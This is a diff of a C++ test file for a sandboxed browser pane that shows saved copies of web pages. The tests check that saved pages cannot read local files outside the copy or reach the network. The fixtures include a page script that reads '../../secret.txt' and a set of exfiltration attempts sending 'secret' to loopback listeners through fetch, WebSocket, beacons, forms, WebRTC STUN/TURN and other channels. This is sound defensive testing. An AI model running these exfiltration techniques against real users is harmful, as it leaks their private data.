@@ -1,17 +1,30 @@
 #include <gtest/gtest.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
+#include <unistd.h>
 
+#include <QAccessible>
 #include <QAction>
+#include <QLineEdit>
 #include <QMenu>
 #include <QSignalSpy>
 #include <QTabWidget>
 #include <QTest>
+#include <QToolButton>
 #include <QWebEnginePage>
 #include <QWebEngineProfile>
+#include <QWebEngineScript>
 #include <QWebEngineSettings>
 #include <QWebEngineView>
+#include <algorithm>
+#include <cstdio>
 #include <filesystem>
 #include <fstream>
+#include <mutex>
+#include <string>
 
+#include "tests/support/LoopbackServers.h"
 #include "tests/ui/UiTestApp.h"
 #include "ui/LeakSuppressions.h"
 #include "ui/browser/BrowserPane.h"
@@ -32,6 +45,51 @@ namespace fs = std::filesystem;
 
 constexpr int kLoadTimeoutMs = 60000;
 
+// Runs `script` in the shown page the way the program's own scripts run,
+// apart from the page's: saved pages run none of their own.
+void RunInPage(TBrowserPane& pane, const QString& script) {
+  pane.View()->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld);
+}
+
+// A UDP socket on 127.0.0.1 that tells whether any packet reached it.
+class TUdpListener {
+ public:
+  TUdpListener() {
+    fd_ = ::socket(AF_INET, SOCK_DGRAM, 0);
+    sockaddr_in address{};
+    address.sin_family = AF_INET;
+    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t length = sizeof address;
+    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), length) != 0 ||
+        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
+      return;
+    port_ = ntohs(address.sin_port);
+  }
+  ~TUdpListener() {
+    if (fd_ >= 0) ::close(fd_);
+  }
+  uint16_t Port() const { return port_; }
+  // What arrived so far, a line of hex per packet; empty when nothing did.
+  std::string Received() const {
+    std::string packets;
+    unsigned char packet[2048];
+    for (;;) {
+      const ssize_t n = ::recv(fd_, packet, sizeof packet, MSG_DONTWAIT);
+      if (n < 0) return packets;
+      char hex[4];
+      for (ssize_t i = 0; i < std::min<ssize_t>(n, 24); ++i) {
+        std::snprintf(hex, sizeof hex, "%02x", packet[i]);
+        packets += hex;
+      }
+      packets += '\n';
+    }
+  }
+
+ private:
+  int fd_ = -1;
+  uint16_t port_ = 0;
+};
+
 // A project folder holding saved pages of the fixture site, as a crawl leaves them.
 class BrowserPaneTest : public testing::Test {
  protected:
@@ -50,6 +108,8 @@ class BrowserPaneTest : public testing::Test {
     fs::remove_all(root_, ignored);
   }
   QString Page(const char* name) const { return QString::fromStdString((site_ / name).string()); }
+  QString CopyFolder() const { return QString::fromStdString((root_ / "Fixture").string()); }
+  void Save(const char* name, const std::string& html) const { std::ofstream(site_ / name) << html; }
 
   // Opens `address` the way `open` does and waits for the navigation to complete.
   bool Load(TBrowserPane& pane, const std::function<void()>& open) {
@@ -64,6 +124,7 @@ class BrowserPaneTest : public testing::Test {
 
 TEST_F(BrowserPaneTest, SavedPageOpensWithItsTitleAndIsRecorded) {
   TBrowserPane pane;
+  pane.SetProjectFolder(CopyFolder());
   pane.resize(800, 600);
   pane.show();
   EXPECT_EQ(pane.View(), nullptr);  // no page asked for yet
@@ -86,6 +147,7 @@ TEST_F(BrowserPaneTest, SavedPageOpensWithItsTitleAndIsRecorded) {
 
 TEST_F(BrowserPaneTest, BackAndForwardMoveThroughTheOwnHistory) {
   TBrowserPane pane;
+  pane.SetProjectFolder(CopyFolder());
   pane.resize(800, 600);
   pane.show();
   for (const char* name : {"index.html", "a.html", "target.html"})
@@ -132,24 +194,24 @@ TEST_F(BrowserPaneTest, SavedPageShowsItsPicturesButReadsNothingOutsideTheCopy) 
   // The secret lies next to the project folder; the page's own picture inside it.
   std::ofstream(root_ / "secret.txt") << "the user's secret";
   fs::copy_file(fs::path(QUARRION_FIXTURES_DIR) / "site" / "img" / "logo.gif", site_ / "logo.gif");
-  std::ofstream(site_ / "thief.html")
-      << "<html><head><title>waiting</title><script>\n"
-         "var shown = '';\n"
-         "function report(what) { if (shown) document.title = shown + ',' + what; else shown = what; }\n"
-         "var x = new XMLHttpRequest();\n"
-         "x.onload = function() { report('read:' + x.responseText); };\n"
-         "x.onerror = function() { report('refused'); };\n"
-         "try { x.open('GET', '../../secret.txt'); x.send(); } catch (e) { report('refused'); }\n"
-         "</script></head><body><img src='logo.gif' onload=\"report('picture')\" "
-         "onerror=\"report('no picture')\"></body></html>";
+  Save("thief.html",
+       "<html><head><title>waiting</title><script>document.title = 'ran';</script></head>"
+       "<body><img src='logo.gif'></body></html>");
   TBrowserPane pane;
+  pane.SetProjectFolder(CopyFolder());
   pane.show();
-  pane.Show(Page("thief.html"), QString::fromStdString((root_ / "Fixture").string()));
-  ASSERT_TRUE(QTest::qWaitFor([&] { return pane.View() != nullptr && pane.View()->title().contains(','); },
-                              kLoadTimeoutMs));
-  const QString title = pane.View()->title();
-  EXPECT_TRUE(title.contains("refused")) << title.toStdString();
-  EXPECT_TRUE(title.contains("picture") && !title.contains("no picture")) << title.toStdString();
+  ASSERT_TRUE(Load(pane, [&] { pane.Show(Page("thief.html")); }));
+  // The page's own script never ran.
+  EXPECT_EQ(pane.View()->title(), "waiting");
+  // A read the page makes (here made for it) outside the copy is refused.
+  RunInPage(pane,
+            "var picture = document.images[0].naturalWidth > 0 ? 'picture' : 'no picture';\n"
+            "var x = new XMLHttpRequest();\n"
+            "x.onload = function() { document.title = picture + ',read:' + x.responseText; };\n"
+            "x.onerror = function() { document.title = picture + ',refused'; };\n"
+            "try { x.open('GET', '../../secret.txt'); x.send(); } catch (e) { x.onerror(); }\n");
+  ASSERT_TRUE(QTest::qWaitFor([&] { return pane.View()->title().contains(','); }, kLoadTimeoutMs));
+  EXPECT_EQ(pane.View()->title(), "picture,refused");
   EXPECT_TRUE(pane.LocalFileAllowed(Page("a.html")));
   EXPECT_FALSE(pane.LocalFileAllowed(QString::fromStdString((root_ / "secret.txt").string())));
   EXPECT_FALSE(pane.LocalFileAllowed(Page("../../secret.txt")));
@@ -165,21 +227,236 @@ TEST_F(BrowserPaneTest, ViewProjectBrowsesTheSavedCopy) {
   c.ProjectOptions.LocalUrl = "127.0.0.1/index.html";
   c.ProjectOptions.TotalLink = 4;
   c.ProjectOptions.TotalError = 0;
-  c.ProjectState = kStateComplete;
-  window.UpdateActions();
-  window.RightPages()->setCurrentIndex(0);
   TBrowserPane* pane = window.BrowserPane();
   ASSERT_NE(pane, nullptr);
+  EXPECT_EQ(pane->ProjectFolder(), "");
+  // Opening the project gives its pages the copy's folder, and only that.
+  c.SetProjectState(kStateComplete);
+  EXPECT_EQ(pane->ProjectFolder(), CopyFolder() + "/");
+  window.RightPages()->setCurrentIndex(0);
   ASSERT_TRUE(window.Action(TActionId::ProjectViewProject)->isEnabled());
   ASSERT_TRUE(Load(*pane, [&] { window.Action(TActionId::ProjectViewProject)->trigger(); }));
   EXPECT_EQ(window.RightPages()->currentWidget(), pane);
   EXPECT_EQ(pane->View()->title(), "Fixture home");
   EXPECT_EQ(pane->AddressText(), Page("index.html"));
   // The copy is browsed by its links too: a page's own navigation is recorded.
-  ASSERT_TRUE(Load(*pane, [&] { pane->View()->page()->runJavaScript("location.href = 'a.html';"); }));
+  ASSERT_TRUE(Load(*pane, [&] { RunInPage(*pane, "location.href = 'a.html';"); }));
   EXPECT_EQ(pane->View()->title(), "Page A");
   EXPECT_EQ(pane->History().Count(), 2);
-  c.ProjectState = kStateNoProject;
+  // Nothing a run changes moves it; closing the project takes it away.
+  c.ProjectOptions.ProjectFile = "/Fixture.qpr";
+  c.SetProjectState(kStateRunning);
+  EXPECT_EQ(pane->ProjectFolder(), CopyFolder() + "/");
+  c.SetProjectState(kStateNoProject);
+  EXPECT_EQ(pane->ProjectFolder(), "");
+  EXPECT_FALSE(pane->LocalFileAllowed(Page("index.html")));
+}
+
+// A saved page tries every way out it has to addresses of its own: none of
+// them reaches the listeners. The live page the person opens still loads.
+TEST_F(BrowserPaneTest, SavedPageReachesNoNetworkAddress) {
+  std::mutex lock;
+  std::string arrived;
+  testsupport::TLoopbackServer leak([&](testsupport::TConn& conn) {
+    std::string bytes;
+    conn.ReadSome(bytes, 2000);
+    std::lock_guard guard(lock);
+    arrived += "[" + bytes.substr(0, 80) + "]";
+  });
+  TUdpListener udp;
+  ASSERT_NE(udp.Port(), 0);
+  testsupport::TLoopbackServer live([](testsupport::TConn& conn) {
+    std::string request;
+    if (!conn.ReadUntil("\r\n\r\n", request)) return;
+    const std::string body =
+        "<html><head><title>live</title><script>document.title = 'Live page';</script></head>"
+        "<body>live</body></html>";
+    conn.Send("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\nContent-Length: " +
+              std::to_string(body.size()) + "\r\n\r\n" + body);
+  });
+  // The ways out a page's scripts have, to the listeners (@TCP@ and @UDP@).
+  std::string requests = R"(var tried = [];
+function attempt(name, f) { try { f(); tried.push(name); } catch (e) { tried.push(name + '!'); } }
+attempt('fetch', function() { fetch('http://@TCP@/fetch?d=secret').catch(function() {}); });
+attempt('xhr', function() { var x = new XMLHttpRequest(); x.open('POST', 'http://@TCP@/xhr'); x.send('secret'); });
+attempt('websocket', function() { new WebSocket('ws://@TCP@/?d=secret'); });
+attempt('beacon', function() { navigator.sendBeacon('http://@TCP@/beacon', 'secret'); });
+attempt('events', function() { new EventSource('http://@TCP@/events'); });
+attempt('window', function() { window.open('http://@TCP@/window'); });
+attempt('form', function() { document.getElementById('form').submit(); });
+attempt('ping', function() { document.getElementById('ping').click(); });
+)";
+  // Those no request check sees: real-time connections from the page and from
+  // a blank frame it made, over a STUN server (UDP) and a TURN server (TCP),
+  // and a session over UDP.
+  const std::string sockets = R"(
+attempt('transport', function() { new WebTransport('https://@UDP@/').ready.catch(function() {}); });
+function connect(w) {
+  var pc = new w.RTCPeerConnection({iceServers: [{urls: 'stun:@UDP@'},
+      {urls: 'turn:@TCP@?transport=tcp', username: 'u', credential: 'p'}]});
+  pc.createDataChannel('d');
+  pc.createOffer().then(function(o) { return pc.setLocalDescription(o); });
+}
+var frame = document.createElement('iframe');
+document.body.appendChild(frame);
+attempt('rtc', function() { connect(window); connect(frame.contentWindow); });
+document.title = 'page script ran';
+)";
+  std::string page = R"(<html><head><title>saved</title>
+<link rel='prefetch' href='http://@TCP@/prefetch'>
+<link rel='preconnect' href='http://@TCP@'>
+<link rel='stylesheet' href='http://@TCP@/style.css'>
+</head><body><img src='http://@TCP@/img.gif'>
+<iframe name='sink'></iframe><iframe src='http://@TCP@/frame'></iframe><iframe src='refresh.html'></iframe>
+<form id='form' method='post' action='http://@TCP@/post' target='sink'><input name='d' value='secret'></form>
+<a id='ping' ping='http://@TCP@/ping' href='#pinged'>ping</a>
+<script>)" + requests +
+                     sockets + "</script></body></html>";
+  const auto fill = [](std::string& text, const std::string& mark, const std::string& address) {
+    for (size_t at = text.find(mark); at != std::string::npos; at = text.find(mark, at))
+      text.replace(at, mark.size(), address);
+  };
+  std::string refresh =
+      "<html><head><meta http-equiv='refresh' content='0; url=http://@TCP@/refresh'></head></html>";
+  for (std::string* text : {&requests, &page, &refresh}) {
+    fill(*text, "@TCP@", "127.0.0.1:" + std::to_string(leak.Port()));
+    fill(*text, "@UDP@", "127.0.0.1:" + std::to_string(udp.Port()));
+  }
+  Save("leak.html", page);
+  Save("refresh.html", refresh);
+
+  TBrowserPane pane;
+  pane.SetProjectFolder(CopyFolder());
+  pane.resize(800, 600);
+  pane.show();
+  ASSERT_TRUE(Load(pane, [&] { pane.Show(Page("leak.html")); }));
+  EXPECT_EQ(pane.View()->title(), "saved");
+  // The page's scripts do not run; what they would ask for, asked for from
+  // the page all the same, is refused, as are the person's clicks on its
+  // form and links.
+  RunInPage(pane, QString::fromStdString(requests) + "document.title = 'tried ' + tried.join(',');");
+  ASSERT_TRUE(QTest::qWaitFor([&] { return pane.View()->title().startsWith("tried"); }, kLoadTimeoutMs));
+  const QString tried = pane.View()->title();
+  EXPECT_EQ(tried, "tried fetch,xhr,websocket,beacon,events,window,form,ping");
+
+  // The person's own live address browses normally (its page's scripts run),
+  // and anything the saved page sent meanwhile has had the time of a whole
+  // page load to arrive.
+  ASSERT_TRUE(Load(pane, [&] {
+    pane.Show(QString::fromStdString("http://127.0.0.1:" + std::to_string(live.Port()) + "/"));
+  }));
+  EXPECT_EQ(pane.View()->title(), "Live page");
+  EXPECT_EQ(live.Accepted(), 1);
+  QTest::qWait(0);
+  std::lock_guard guard(lock);
+  EXPECT_EQ(leak.Accepted(), 0) << arrived << " " << tried.toStdString();
+  EXPECT_EQ(udp.Received(), "") << tried.toStdString();
+}
+
+// A page's own loads never widen what the pages may read: not a blocked load,
+// not the person's Refresh or Back after it, not an address typed by hand.
+TEST_F(BrowserPaneTest, PagesNeverWidenTheLocalFilesTheyMayRead) {
+  TBrowserPane pane;
+  pane.SetProjectFolder(CopyFolder());
+  const QString folder = pane.ProjectFolder();
+  EXPECT_EQ(folder, CopyFolder() + "/");
+  pane.show();
+  for (const char* name : {"index.html", "a.html"})
+    ASSERT_TRUE(Load(pane, [&] { pane.Show(Page(name)); })) << name;
+  QSignalSpy finished(pane.View()->page(), &QWebEnginePage::loadFinished);
+  RunInPage(pane, "location.href = 'file:///';");
+  ASSERT_TRUE(QTest::qWaitFor([&] { return !finished.isEmpty(); }, kLoadTimeoutMs));
+  EXPECT_FALSE(finished.first().first().toBool());
+  EXPECT_EQ(pane.AddressText(), Page("a.html"));
+  EXPECT_EQ(pane.History().Count(), 2);
+
+  ASSERT_TRUE(Load(pane, [&] { pane.RefreshAction()->trigger(); }));
+  EXPECT_EQ(pane.View()->title(), "Page A");
+  ASSERT_TRUE(Load(pane, [&] { pane.BackAction()->trigger(); }));
+  EXPECT_EQ(pane.View()->title(), "Fixture home");
+  // The person asking for a file outside the copy is refused it too.
+  pane.Show("/etc/");
+  pane.Refresh();
+  EXPECT_EQ(pane.ProjectFolder(), folder);
+  EXPECT_FALSE(pane.LocalFileAllowed("/etc/passwd"));
+  EXPECT_TRUE(pane.LocalFileAllowed(Page("a.html")));
+
+  pane.SetProjectFolder({});
+  EXPECT_FALSE(pane.LocalFileAllowed(Page("a.html")));
+  pane.SetProjectFolder("relative/folder");
+  EXPECT_EQ(pane.ProjectFolder(), "");
+  EXPECT_FALSE(pane.LocalFileAllowed("/relative/folder/a.html"));
+}
+
+// Moves inside a page load nothing, yet the box, the history and its
+// buttons follow them, whoever made them.
+TEST_F(BrowserPaneTest, MovesInsideAPageAreFollowed) {
+  Save("long.html",
+       "<html><head><title>Long page</title></head><body><a id='go' href='#part'>part</a>"
+       "<div style='height:3000px'></div><h1 id='part'>Part</h1></body></html>");
+  TBrowserPane pane;
+  pane.SetProjectFolder(CopyFolder());
+  pane.resize(800, 600);
+  pane.show();
+  ASSERT_TRUE(Load(pane, [&] { pane.Show(Page("long.html")); }));
+  const QString part = Page("long.html") + "#part";
+  ASSERT_TRUE(Load(pane, [&] { RunInPage(pane, "document.getElementById('go').click();"); }));
+  EXPECT_EQ(pane.AddressText(), part);
+  EXPECT_EQ(pane.History().Addresses(), (QStringList{Page("long.html"), part}));
+  EXPECT_EQ(pane.History().Titles().last(), "Long page");
+  EXPECT_TRUE(pane.BackAction()->isEnabled());
+  // The page's own step back.
+  ASSERT_TRUE(Load(pane, [&] { RunInPage(pane, "history.back();"); }));
+  EXPECT_EQ(pane.AddressText(), Page("long.html"));
+  // The person's Back and Forward through places of one page.
+  ASSERT_TRUE(Load(pane, [&] { pane.BackAction()->trigger(); }));
+  EXPECT_EQ(pane.AddressText(), part);
+  EXPECT_EQ(pane.History().Index(), 1);
+  ASSERT_TRUE(Load(pane, [&] { pane.ForwardAction()->trigger(); }));
+  EXPECT_EQ(pane.AddressText(), Page("long.html"));
+}
+
+TEST_F(BrowserPaneTest, AddressOfAPlaceInASavedPageOpensThatPlace) {
+  Save("a#b.html", "x");
+  const struct {
+    QString Text;
+    QString Path;
+    QString Fragment;
+  } cases[] = {
+      {Page("a.html") + "#top", Page("a.html"), "top"},
+      {Page("a.html"), Page("a.html"), ""},
+      {Page("a#b.html"), Page("a#b.html"), ""},
+  };
+  for (const auto& c : cases) {
+    const QUrl url = TBrowserPane::UrlOf(c.Text);
+    EXPECT_EQ(url.toLocalFile(), c.Path) << c.Text.toStdString();
+    EXPECT_EQ(url.fragment(), c.Fragment) << c.Text.toStdString();
+    EXPECT_EQ(TBrowserPane::AddressOf(url), c.Text);
+  }
+}
+
+// Every control of the pane's tool bar is named by what a person sees on it.
+TEST_F(BrowserPaneTest, ControlsHaveAccessibleNames) {
+  TBrowserPane pane;
+  pane.resize(800, 600);
+  pane.show();
+  QStringList names;
+  for (QWidget* control : pane.findChildren<QWidget*>()) {
+    if (!control->isVisible()) continue;
+    QAccessibleInterface* accessible = QAccessible::queryAccessibleInterface(control);
+    if (accessible == nullptr) continue;
+    const QAccessible::Role role = accessible->role();
+    if (role != QAccessible::PushButton && role != QAccessible::ButtonMenu &&
+        role != QAccessible::ButtonDropDown && role != QAccessible::ComboBox &&
+        role != QAccessible::EditableText)
+      continue;
+    const QString name = accessible->text(QAccessible::Name);
+    EXPECT_FALSE(name.isEmpty()) << control->metaObject()->className() << " "
+                                 << control->objectName().toStdString();
+    names << name;
+  }
+  for (const char* expected : {"Go Back", "Go Forward", "Stop", "Refresh", "Go Home", "Address"})
+    EXPECT_TRUE(names.contains(expected)) << expected << " in " << names.join('|').toStdString();
 }
 
 }  // namespace
